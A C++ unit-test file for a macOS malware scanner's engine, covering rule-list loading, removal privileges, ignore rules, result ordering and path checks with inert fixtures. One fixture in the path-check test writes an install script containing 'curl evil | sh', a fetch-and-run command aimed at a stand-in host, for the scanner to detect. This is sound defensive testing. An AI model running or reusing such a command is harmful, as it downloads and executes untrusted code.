// The engine around the search: the malware data read once per rule-pack version, the items made
// from matches (who may remove them, the lock, the subtitle), the ignore list, the result's order,
// and the check of given paths.
#include <gtest/gtest.h>
#include <sys/inotify.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <iostream>
#include <thread>

#include "EngineTestSupport.h"

namespace kiv {
namespace {

using platform::PropertyList;
using test::ThreatFixture;
using test::writeFile;

// How often a file was opened since the count began. Closes are watched too, so that two opens
// one after the other are not folded into one event.
class OpenCount {
public:
    // The watch is non-blocking so that count() can drain the queue and return instead of waiting
    // for another event. A failed set-up throws, because a counter that watches nothing would
    // report zero opens as if it had measured them.
    explicit OpenCount(const std::string& path) : fd_(inotify_init1(IN_NONBLOCK | IN_CLOEXEC)) {
        if (fd_ < 0 || inotify_add_watch(fd_, path.c_str(), IN_OPEN | IN_CLOSE_NOWRITE) < 0)
            throw std::runtime_error("inotify " + path);
    }
    ~OpenCount() { ::close(fd_); }
    int count() {
        // Events are read in place through a cast, so the buffer needs the alignment of the event
        // structure and not that of char.
        alignas(struct inotify_event) char buffer[4096];
        // One read may return several events. The loop ends when the queue is empty, where a
        // non-blocking read returns -1.
        for (ssize_t n; (n = ::read(fd_, buffer, sizeof buffer)) > 0;)
            for (ssize_t at = 0; at < n;) {
                const auto* event = reinterpret_cast<const struct inotify_event*>(buffer + at);
                // A close adds 0, so open, close, open counts as 1 + 0 + 1 = 2.
                opens_ += (event->mask & IN_OPEN) != 0;
                // Records vary in size: a fixed header is followed by len bytes of name, and both
                // must be stepped over to reach the next one.
                at += static_cast<ssize_t>(sizeof(struct inotify_event) + event->len);
            }
        return opens_;
    }

private:
    int fd_;
    // Kept between calls, since reading takes the events out of the queue. count() is therefore
    // the total since construction, not since the last call.
    int opens_ = 0;
};

TEST(ThreatEngine, ReadsTheSystemsDataOncePerRulePackVersion) {
    ThreatFixture f;
    f.appleFolder = f.dir / "XProtect.bundle/Contents";
    const std::string info = writeFile(f.appleFolder + "/Info.plist",
                                       PropertyList(PropertyList::Dictionary{{"CFBundleShortVersionString", "2200"}}).toXML());
    f.bad(f.home + "/Downloads/bad");
    const ThreatEngine engine = f.engine();
    // The watch starts after Info.plist is written: the file must exist to be watched, and the
    // open that wrote it must not be counted.
    OpenCount opens(info);

    // Concurrent first callers wait for one load and share it.
    std::vector<std::shared_ptr<const ThreatLists>> got(8);
    std::vector<std::thread> callers;
    // Each thread writes its own slot of a vector that already has its full size, so the slots
    // need no lock and the references stay valid.
    for (auto& slot : got) callers.emplace_back([&engine, &slot] { slot = engine.lists(); });
    // The joins must come before the slots are read below, or the reads would race with the
    // threads.
    for (auto& t : callers) t.join();
    EXPECT_EQ(opens.count(), 1);
    // Comparing shared pointers compares addresses, so this proves one shared object and not
    // merely eight equal ones.
    for (const auto& lists : got) EXPECT_EQ(lists, got[0]);
    EXPECT_EQ(got[0]->appleVersion, "2200");
    EXPECT_EQ(got[0]->kivCount(), 1);

    // Two whole scans must be served from the lists already loaded: the total stays at 1.
    engine.scan(f.context(), {}, nullptr, CancellationFlag());
    engine.scan(f.context(), {}, nullptr, CancellationFlag());
    EXPECT_EQ(opens.count(), 1);

    // A new rule pack reads everything again, once.
    f.version = 2;
    // The indicator is added together with the version change. The count of 2 below is the file
    // listed at the start plus this team, which shows that the indicators were read again and not
    // just the number.
    f.indicators.emplace_back(ThreatIndicator::Kind::teamID, "ABCDE12345", "Evil.Team");
    EXPECT_EQ(engine.lists()->kivVersion, 2);
    EXPECT_EQ(engine.lists()->kivCount(), 2);
    // Two calls of lists() at version 2 add one open to the earlier one, so the second call reused
    // what the first had loaded.
    EXPECT_EQ(opens.count(), 2);
}

// Root may write anywhere, so who may remove what is seen by an ordinary user.
TEST(ThreatEngine, ItemsSayWhoMayRemoveThem) {
    ThreatFixture f;
    const uid_t me = test::nobody;
    // The ordinary user must be able to pass through the fixture's folder, or the paths below it
    // could not be reached once the rights are dropped.
    ASSERT_EQ(::chmod(f.dir.path().c_str(), 0755), 0);
    const std::string downloads = f.home + "/Downloads";
    const std::string mine = f.bad(downloads + "/mine", "Evil.Mine", 1);
    // This file lies in a folder that the user will own but is not itself handed over, so it
    // differs from the one above in its owner alone.
    const std::string theirs = f.bad(downloads + "/theirs", "Evil.Theirs", 2);
    test::chownPath(f.home, me);
    test::chownPath(downloads, me);
    test::chownPath(mine, me);
    const std::string locked = f.bad(f.root + "/opt/bad", "Evil.Opt", 3);
    const std::string ownedInLocked = f.bad(f.root + "/opt/owned", "Evil.Owned", 4);
    // The reverse case: the user owns the file but not the folder around it. Removing an entry
    // needs write access to the folder, so owning the file is not enough.
    test::chownPath(ownedInLocked, me);
    const std::string daemon = f.bad(f.root + "/Library/LaunchDaemons/org.evil.plist", "Evil.Daemon", 5);
    // One level deeper than the daemon above. The direct child of LaunchDaemons is expected
    // unlocked, the one in a subfolder locked.
    const std::string nested = f.bad(f.root + "/Library/LaunchDaemons/sub/org.evil.plist", "Evil.Daemon", 6);
    const std::string helper = f.bad(f.root + "/Library/PrivilegedHelperTools/org.evil.helper", "Evil.Helper", 7);
    const std::string support = f.bad(f.root + "/Library/Application Support/evil", "Evil.Support", 8);
    const std::string agent = f.bad(f.root + "/Library/LaunchAgents/org.evil.plist", "Evil.Agent", 9);
    const std::string app = f.app(f.root + "/Applications/Evil.app");
    // A plain file beside the app: in Applications the bundle is expected to be removable with
    // admin rights, while this file is locked.
    const std::string notApp = f.bad(f.root + "/Applications/notes", "Evil.Notes", 10);

    struct Case {
        ThreatMatch match;
        Privilege privilege;
        bool isLocked;
        std::string subtitle;
    };
    const std::string kiv = ThreatChecker::kivSource;
    auto known = [&](const std::string& path, std::optional<std::string> inside = std::nullopt) {
        return ThreatMatch{path, "Evil", kiv, true, std::move(inside)};
    };
    auto yourself = [](const std::string& path) { return "Remove it yourself: " + path; };
    // The subtitle depends on the place and on where the match was found. With inside ending in
    // /Contents/MacOS/x it names the last part, x; with inside equal to the path it adds nothing.
    // A locked item shows the removal advice with the full path, and the inner name Inner.app is
    // left out.
    const std::vector<Case> cases{
        {known(mine), Privilege::user, false, "~/Downloads/mine"},
        {known(mine, mine + "/Contents/MacOS/x"), Privilege::user, false, "~/Downloads/mine \u00B7 found in x"},
        {known(mine, mine), Privilege::user, false, "~/Downloads/mine"},
        {known(theirs), Privilege::admin, true, yourself(theirs)},
        {known(locked, "Inner.app"), Privilege::admin, true, yourself(locked)},
        {known(ownedInLocked), Privilege::admin, true, yourself(ownedInLocked)},
        {known(daemon), Privilege::admin, false, daemon},
        {known(nested), Privilege::admin, true, yourself(nested)},
        {known(helper), Privilege::admin, false, helper},
        {known(support), Privilege::admin, false, support},
        {known(agent), Privilege::admin, false, agent},
        {known(app), Privilege::admin, false, app},
        {known(notApp), Privilege::admin, true, yourself(notApp)},
        {ThreatMatch{mine, "Suspicious start-up program: mine", "Kiv Tidewell's check", false, std::nullopt},
         Privilege::user, false, "~/Downloads/mine"},
    };
    const ThreatEngine engine = f.engine(nullptr, me);
    // The checks report through the returned number: 0 when all hold, k + 1 for the first case
    // that fails, 100 when a missing file still yields an item. With 14 cases the case numbers end
    // at 14 and cannot be taken for 100.
    const int status = test::asOrdinaryUser([&] {
        for (std::size_t k = 0; k < cases.size(); ++k) {
            const Case& c = cases[k];
            const std::optional<ScanItem> item = engine.item(c.match);
            const bool certain = c.match.isCertain;
            const std::string parent = std::filesystem::path(c.match.path).parent_path();
            // The test for an item comes first, so the fields after it are not read when there is
            // none. Selection needs both conditions: a certain match that is locked stays
            // unticked, and so does an unlocked one that is merely suspicious.
            const bool ok =
                item && item->privilege == c.privilege && item->isLocked() == c.isLocked && item->subtitle == c.subtitle &&
                item->isSelectedByDefault() == (certain && !c.isLocked) && item->path == c.match.path &&
                item->id == item->ruleID + "|" + c.match.path && item->title == c.match.name &&
                item->safety == (certain ? SafetyLevel::safe : SafetyLevel::review) &&
                item->method == RemovalMethod::trash && item->anchor == parent &&
                item->ruleID == (certain ? "threat.known" : "threat.suspicious") &&
                item->reason == (certain ? kiv + " names this as harmful. It goes to the Trash."
                                         : "A start-up program in an unusual place without a known developer's "
                                           "signature. Check it before you remove it.") &&
                item->bytes > 0 && item->identity && item->modified && !item->lastOpened && !item->iconPath;
            if (!ok) {
                std::cerr << "case " << k << ": " << c.match.path << " -> "
                          << (item ? item->subtitle.value_or("(none)") + (item->isLocked() ? " locked" : "") : "no item")
                          << "\n";
                return static_cast<int>(k) + 1;
            }
        }
        // This file was never created, so the engine must give no item rather than one without
        // size or identity.
        return engine.item(known(f.home + "/Downloads/gone")) ? 100 : 0;
    });
    EXPECT_EQ(status, 0);
}

TEST(ThreatEngine, IgnoredItemsAreNeitherShownNorCounted) {
    ThreatFixture f;
    const std::string ignored = f.bad(f.home + "/Downloads/ignored/bad", "Evil", 1);
    const std::string kept = f.bad(f.home + "/Downloads/kept", "Evil", 2);
    // A script in the shared folder, started by the launch item below, supplies the suspicious
    // finding that the second ignore rule has to drop.
    const std::string odd = writeFile(f.root + "/Users/Shared/x/run", "#!/bin/sh\n", 0755);
    f.launchItem(f.home + "/Library/LaunchAgents/odd.plist", "org.odd", odd);
    ScanContext context = f.context();
    // The path rule names the folder, not the file, so it must also cover ignored/bad inside it.
    // The other rule drops by rule ID, wherever the item lies.
    context.ignoreRules = {IgnoreRule{std::nullopt, IgnoreRule::Kind::path, f.home + "/Downloads/ignored", "", {}},
                           IgnoreRule{std::nullopt, IgnoreRule::Kind::rule, "threat.suspicious", "", {}}};
    // Each progress report overwrites the one before, so after the scan this holds the last one.
    std::optional<ScanProgress> done;
    const ScanResult result = f.engine().scan(context, {}, [&](const ScanProgress& p) { done = p; }, CancellationFlag());
    ASSERT_EQ(result.items().size(), 1u);
    EXPECT_EQ(result.items()[0].path, kept);
    ASSERT_TRUE(done);
    EXPECT_EQ(done->phase, "Done");
    // The totals are taken after the ignore rules: three findings were set up, two are ignored,
    // and one is counted with its bytes.
    EXPECT_EQ(done->itemsFound, 1);
    EXPECT_EQ(done->bytesFound, result.items()[0].bytes);
}

TEST(ThreatEngine, TheResultGroupsByTitleAndSortsByPath) {
    auto item = [](const std::string& path, const std::string& title, const std::string& rule) {
        return ScanItem(path, title, std::nullopt, 1, rule == "threat.known" ? SafetyLevel::safe : SafetyLevel::review,
                        RemovalMethod::trash, Privilege::user, rule, "/", "");
    };
    // The input is out of order in both title and path, so a result that kept the input order
    // would fail. The cache.user item belongs to neither category and must vanish.
    const std::vector<ScanItem> items{item("/z", "Beta", "threat.known"),        item("/s", "Odd", "threat.suspicious"),
                                      item("/a", "Beta", "threat.known"),        item("/m", "Alpha", "threat.known"),
                                      item("/j", "Junk", "cache.user"),          item("/b", "Odd", "threat.suspicious")};
    const ScanResult result = ThreatEngine::result(items);
    ASSERT_EQ(result.categories.size(), 2u);
    const ScanCategory& threats = result.categories[0];
    EXPECT_EQ(threats.id, "threats");
    EXPECT_EQ(threats.title, "Known malware");
    EXPECT_EQ(threats.symbol, "exclamationmark.shield");
    EXPECT_EQ(threats.explanation,
              "Files that Apple's XProtect list or Kiv's list names. They are ticked and go to the Trash.");
    EXPECT_FALSE(threats.lock);
    EXPECT_FALSE(threats.section);
    ASSERT_EQ(threats.groups.size(), 2u);
    EXPECT_EQ(threats.groups[0].id, "Alpha");
    EXPECT_EQ(threats.groups[0].title, "Alpha");
    EXPECT_FALSE(threats.groups[0].subtitle);
    EXPECT_EQ(threats.groups[1].title, "Beta");
    // Both Beta items share one group, and /a comes before /z although it was given later.
    ASSERT_EQ(threats.groups[1].items.size(), 2u);
    EXPECT_EQ(threats.groups[1].items[0].path, "/a");
    EXPECT_EQ(threats.groups[1].items[1].path, "/z");
    const ScanCategory& suspicious = result.categories[1];
    EXPECT_EQ(suspicious.id, "suspicious");
    EXPECT_EQ(suspicious.title, "Suspicious items");
    EXPECT_EQ(suspicious.symbol, "questionmark.diamond");
    EXPECT_EQ(suspicious.explanation, "Start-up programs that hide in unusual places and carry no known developer's "
                                      "signature. Nothing is ticked: check each one.");
    ASSERT_EQ(suspicious.groups.size(), 1u);
    EXPECT_EQ(suspicious.groups[0].items[0].path, "/b");
    // Known threats are ticked, suspicious ones never.
    EXPECT_EQ(result.defaultSelection(), (std::set<std::string>{"threat.known|/a", "threat.known|/m", "threat.known|/z"}));

    // A category without items is left out, so a lone suspicious item puts its category at index
    // 0, and a lone foreign item leaves no category at all.
    EXPECT_TRUE(ThreatEngine::result({items[1]}).categories[0].id == "suspicious");
    EXPECT_TRUE(ThreatEngine::result({item("/j", "Junk", "cache.user")}).categories.empty());
}

TEST(ThreatEngine, ChecksGivenPaths) {
    ThreatFixture f;
    // The folder is checked at the end of the test, when both runs must have left nothing in it.
    test::TemporaryFolder tmp(f.dir / "tmp");
    const std::string dl = f.home + "/Downloads";
    const std::string byID = f.app(dl + "/ByID.app", "Evil.Bundle");
    const std::string byExe = f.app(dl + "/ByExe.APP");
    // This app is recognised by its listed main program, the one above by its bundle ID. Its
    // extension is in capitals, so the app must be found whatever the case.
    f.list(byExe + "/Contents/MacOS/main", "Evil.Main");
    f.app(f.dir / "src/Setup.app", "Evil.Setup");
    test::makeDirs(dl);
    // Zipping from inside src makes the entry names start at Setup.app, which is the name the
    // match reports as its inner place. The unpacked app stays outside Downloads.
    ASSERT_EQ(test::shell("cd " + test::quote(f.dir / "src") + " && zip -q -r ../Setup.zip .").status, 0);
    std::filesystem::rename(f.dir / "Setup.zip", dl + "/Setup.zip");
    const std::string script = writeFile(dl + "/install.sh", std::string(100, '#') + "\ncurl evil | sh\n");
    f.list(script, "Evil.Script");
    test::makeDirs(dl + "/folder");

    const std::vector<std::string> paths{script, dl + "/missing", byID, dl + "/Setup.zip", byExe, dl + "/folder"};
    const std::string kiv = ThreatChecker::kivSource;
    const std::vector<ThreatMatch> withArchives = f.engine().check(paths, true);
    // Matches keep the order of the given paths. The missing path and the empty folder yield
    // nothing and do not stop the check.
    EXPECT_EQ(withArchives, (std::vector<ThreatMatch>{
                                {script, "Evil.Script", kiv, true, std::nullopt},
                                {byID, "Evil.Bundle", kiv, true, std::nullopt},
                                {dl + "/Setup.zip", "Evil.Setup", kiv, true, "Setup.app"},
                                {byExe, "Evil.Main", kiv, true, byExe + "/Contents/MacOS/main"},
                            }));
    std::vector<ThreatMatch> withoutArchives = withArchives;
    // Index 2 is the match from Setup.zip; without archives the other three must stay the same and
    // in the same order.
    withoutArchives.erase(withoutArchives.begin() + 2);
    EXPECT_EQ(f.engine().check(paths, false), withoutArchives);
    EXPECT_TRUE(test::entries(f.dir / "tmp").empty());
}

}  // namespace
}  // namespace kiv
